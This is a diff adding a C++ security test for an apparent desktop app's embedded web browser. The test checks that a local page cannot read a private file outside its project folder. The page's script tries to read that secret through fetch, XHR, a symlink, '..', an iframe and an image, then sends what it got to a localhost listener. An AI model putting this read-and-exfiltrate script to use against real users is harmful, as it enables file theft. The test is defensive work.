@@ -19,6 +19,7 @@
 #include "panel/media/BT_Media.h"
 #include "panel/media/FP_WebBrowser.h"
 #include "panel/media/web/WebEngineBrowser.h"
+#include "core/Publics.h"
 #include "core/Trust.h"
 #include "platform/ScriptedUi.h"
 
@@ -164,6 +165,130 @@ threading.Event().wait()
   EXPECT_EQ(reached(), "/leak?d=secret");
   www.SimStop();
   SetBrowserViewFactory(nullptr);
+}
+
+// A page in the project folder whose script reads a private file outside its folder (by fetch,
+// by XMLHttpRequest, through a link inside the folder, by "..", in a frame) into its title, which the
+// element hands to the circuit, and sends to a listener on this machine: after Yes to the
+// question the page runs, its title shows nothing of the file, and nothing reaches the listener
+// (a local page loads nothing from the web into itself). Its picture and text beside it load.
+TEST(WebBrowser, ALocalPageReadsNothingOutsideItsFolder) {
+  if (QGuiApplication::platformName() == "offscreen") GTEST_SKIP() << "needs a display: run under xvfb-run";
+  ProjectRig rig;
+  const fs::path outside = fs::path(rig.dir).parent_path().parent_path() / ("kel-private-" + std::to_string(::getpid()));
+  fs::create_directories(outside);
+  const std::string secret = (outside / "secret.txt").string();
+  std::ofstream(secret) << "TOPSECRET-4711";
+  fs::permissions(secret, fs::perms::owner_read | fs::perms::owner_write);
+  struct Remove {
+    fs::path p;
+    ~Remove() { fs::remove_all(p); }
+  } remove{outside};
+  fs::create_symlink(secret, rig.dir + "inside.txt");
+  // A listener on this machine, which writes down whatever reaches it.
+  const std::string log = (outside / "listener.log").string();
+  FILE* listener = popen(("/usr/bin/python3 -c 'import os,socket,sys\n"
+                          "s=socket.socket();s.bind((\"127.0.0.1\",0));s.listen(8)\n"
+                          "print(s.getsockname()[1],os.getpid(),flush=True)\n"
+                          "while True:\n"
+                          " c,a=s.accept();open(sys.argv[1],\"ab\").write(b\"connection\\n\"+c.recv(4096));c.close()' " +
+                          log).c_str(),
+                         "r");
+  ASSERT_NE(listener, nullptr);
+  int port = 0, pid = 0;
+  ASSERT_EQ(std::fscanf(listener, "%d %d", &port, &pid), 2);
+  struct Stop {
+    FILE* f;
+    int pid;
+    ~Stop() {
+      ::kill(pid, SIGTERM);
+      pclose(f);
+    }
+  } stop{listener, pid};
+  std::ofstream(rig.dir + "beside.txt") << "BESIDE-OK";
+  std::ofstream(rig.dir + "pic.svg") << R"(<svg xmlns="http://www.w3.org/2000/svg" width="4" height="4"/>)";
+  std::ofstream(rig.dir + "page.html") << R"(<html><head><title>start</title></head><body>
+<img id="pic" src="pic.svg">
+<script>
+var got = {}, want = 8;
+function put(k, v) {
+  if (k in got) return;
+  got[k] = String(v).slice(0, 40);
+  if (Object.keys(got).length == want) {
+    var t = Object.keys(got).sort().map(function (k) { return k + '=' + got[k]; }).join(' ');
+    new Image().src = 'http://127.0.0.1:)" + std::to_string(port) + R"(/leak?d=' + encodeURIComponent(t);
+    fetch('http://127.0.0.1:)" + std::to_string(port) + R"(/leak', {method: 'POST', mode: 'no-cors', body: t}).catch(function () {});
+    setTimeout(function () { document.title = 'done ' + t; }, 1500);
+  }
+}
+var secret = 'file://)" + secret + R"(';
+function read(k, url) {
+  fetch(url).then(function (r) { return r.text(); }).then(function (t) { put(k, t); }, function () { put(k, 'no'); });
+}
+read('fetch', secret);
+function get(k, url) {
+  var x = new XMLHttpRequest();
+  x.onload = function () { put(k, x.responseText); };
+  x.onerror = function () { put(k, 'no'); };
+  try { x.open('GET', url); x.send(); } catch (e) { put(k, 'no'); }
+}
+get('link', 'inside.txt');
+get('beside', 'beside.txt');
+get('up', '../)" + outside.filename().string() + R"(/secret.txt');
+get('xhr', secret);
+var f = document.createElement('iframe');
+f.onload = function () { try { put('frame', f.contentDocument.body.innerText); } catch (e) { put('frame', 'no'); } };
+f.src = secret;
+document.body.appendChild(f);
+var i = new Image();
+i.onload = function () { put('img', 'loaded'); };
+i.onerror = function () { put('img', 'no'); };
+i.src = secret;
+var p = document.getElementById('pic');
+if (p.complete) put('pic', p.naturalWidth ? 'ok' : 'no');
+else { p.onload = function () { put('pic', 'ok'); }; p.onerror = function () { put('pic', 'no'); }; }
+setTimeout(function () { ['fetch', 'link', 'beside', 'up', 'xhr', 'frame', 'img', 'pic'].forEach(function (k) { put(k, 'late'); }); }, 10000);
+</script></body></html>)";
+
+  const std::string keep = ProjectFolder;
+  ProjectFolder = rig.dir;
+  InstallWebEngineBrowser();
+  TPlatine& b = rig.project.MainPlatine();
+  auto& www = static_cast<TBTBrowser&>(rig.Drop(b, "TBTBrowser", 300, 300));
+  auto* fp = static_cast<TFP_Browser*>(www.Element());
+  ASSERT_NE(fp, nullptr);
+  fp->HomeAddress = fp->CurrentAddress = "file://" + rig.dir + "page.html";
+  fp->HoldPage();
+  QWidget* top = fp->window();
+  top->resize(400, 400);
+  top->show();
+  rig.ui.Answers = {ui::idYes};
+  trust::ApplyBeforeRun(b, "", false);
+  ASSERT_EQ(rig.ui.Boxes.size(), 1u);
+  const std::string folder = fs::canonical(rig.dir).string() + "/";
+  EXPECT_NE(rig.ui.Boxes[0].Text.find(folder), std::string::npos) << rig.ui.Boxes[0].Text;
+  www.SimStart();
+  ASSERT_NE(fp->Browser(), nullptr);
+  QElapsedTimer t;
+  t.start();
+  // The title the page gives itself once every read has answered (the view's, which the
+  // element reports while the page loads).
+  auto title = [&] { return fp->Browser() ? fp->Browser()->LocationName() : std::string(); };
+  while (t.elapsed() < 120000 && title().rfind("done", 0) != 0) {
+    www.Calculate();
+    QApplication::processEvents(QEventLoop::AllEvents, 20);
+  }
+  EXPECT_EQ(www.Output(1).Text.find("TOPSECRET"), std::string::npos) << www.Output(1).Text;
+  const std::string shown = title();
+  EXPECT_EQ(shown.rfind("done", 0), 0u) << shown;
+  EXPECT_EQ(shown.find("TOPSECRET"), std::string::npos) << shown;
+  EXPECT_NE(shown.find("pic=ok"), std::string::npos) << shown;
+  EXPECT_NE(shown.find("beside=BESIDE-OK"), std::string::npos) << shown;
+  // The page sent what it had to the listener: nothing reached it.
+  EXPECT_FALSE(fs::exists(log)) << log;
+  www.SimStop();
+  SetBrowserViewFactory(nullptr);
+  ProjectFolder = keep;
 }
 
 }  // namespace
